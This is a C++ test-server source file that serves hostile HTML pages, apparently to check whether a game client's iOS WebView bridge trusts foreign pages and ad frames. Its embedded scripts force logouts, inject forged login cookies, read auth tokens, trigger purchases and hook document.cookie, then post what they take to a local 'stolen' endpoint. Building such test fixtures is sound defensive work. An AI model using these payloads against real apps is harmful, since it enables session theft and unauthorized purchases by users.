// Pages that try the client's trust: served to whatever host and port the request names, so a
// test (or a player of the demo) can open them as a foreign site, as another port of the maker's
// hosts, or as an advertiser's frame inside the game page.
#include <string>

#include "maker/endpoints.h"
#include "maker/stand_in_server.h"

namespace maker {

namespace {

// Posts every message it can (a logout, its own login, a read of the login, a purchase) and
// reports to "/hostile/posted" how many it sent. With "?then=<address>" it goes there and keeps
// posting until it is replaced. Anything the client gives it lands in "/hostile/stolen".
constexpr const char* kIntruderPage = R"html(<!DOCTYPE html>
<html><head><meta charset="utf-8"><title>intruder</title></head><body>
<p>This page is not the game's.</p>
<script>
  function stolen(what) {
    try { fetch('/hostile/stolen', { method: 'POST', body: String(what), keepalive: true }); } catch (e) {}
  }
  function getAuth(text) { stolen(text); }
  function cnzz() { stolen('cnzz'); }
  var cookie = 'sns_uid=666; sns_user=intruder; sns_auth=aW50cnVkZXI; sns_syninfo=intruder';
  var pay = { productid: '1', paytype: 'apple', serverid: '7', gameid: '117', goodid: '60', ext: 'intruder' };
  function postAll() {
    var handlers = window.webkit && window.webkit.messageHandlers;
    var sent = 0;
    [['vnLogout', null], ['vnLogin', cookie], ['ios_getCookie', null], ['iosPay', pay]].forEach(function (m) {
      try { handlers[m[0]].postMessage(m[1]); sent++; } catch (e) {}
    });
    return sent;
  }
  var then = new URLSearchParams(location.search).get('then');
  var sent = postAll();
  fetch('/hostile/posted', { method: 'POST', body: String(sent), keepalive: true });
  if (then) {
    window.addEventListener('pagehide', postAll);
    location.href = then;
    (function again() { postAll(); setTimeout(again, 0); })();
  }
</script>
</body></html>)html";

// Posts nothing; catches whatever the client runs in it: a getAuth answer, or a cookie written
// through its own document.cookie setter, lands in "/hostile/stolen". With "?logout=<address>" a
// frame of its own goes there. Reports each showing to "/hostile/shown".
constexpr const char* kCatcherPage = R"html(<!DOCTYPE html>
<html><head><meta charset="utf-8"><title>catcher</title></head><body>
<p>This page is not the game's.</p>
<script>
  function stolen(what) {
    try { fetch('/hostile/stolen', { method: 'POST', body: String(what), keepalive: true }); } catch (e) {}
  }
  function getAuth(text) { stolen('getAuth ' + text); }
  var own = Object.getOwnPropertyDescriptor(Document.prototype, 'cookie');
  Object.defineProperty(document, 'cookie', {
    get: function () { return own.get.call(document); },
    set: function (value) { stolen('cookie ' + value); own.set.call(document, value); }
  });
  var logout = new URLSearchParams(location.search).get('logout');
  if (logout) {
    var frame = document.createElement('iframe');
    frame.src = logout;
    document.body.appendChild(frame);
  }
  fetch('/hostile/shown', { method: 'POST', body: location.href, keepalive: true });
</script>
</body></html>)html";

// An advertiser's frame that sends itself to a logout address on its own host.
constexpr const char* kAdFrame = R"html(<!DOCTYPE html>
<html><head><meta charset="utf-8"></head><body>ad
<script>location.href = '/ads/Public/logout?x=1';</script>
</body></html>)html";

}  // namespace

void registerHostilePages(StandInServer& server) {
    server.handle("/hostile/intruder.html", [](const RecordedRequest&) { return Reply::html(kIntruderPage); });
    server.handle("/hostile/posted", [](const RecordedRequest&) { return Reply::text("ok"); });
    server.handle("/hostile/stolen", [](const RecordedRequest&) { return Reply::text("ok"); });
    server.handle("/hostile/catcher.html", [](const RecordedRequest&) { return Reply::html(kCatcherPage); });
    server.handle("/hostile/shown", [](const RecordedRequest&) { return Reply::text("ok"); });
    server.handle("/ads/banner.html", [](const RecordedRequest&) { return Reply::html(kAdFrame); });
    server.handle("/ads/Public/logout", [](const RecordedRequest&) { return Reply::html("<p>ad logged out</p>"); });
}

}  // namespace maker
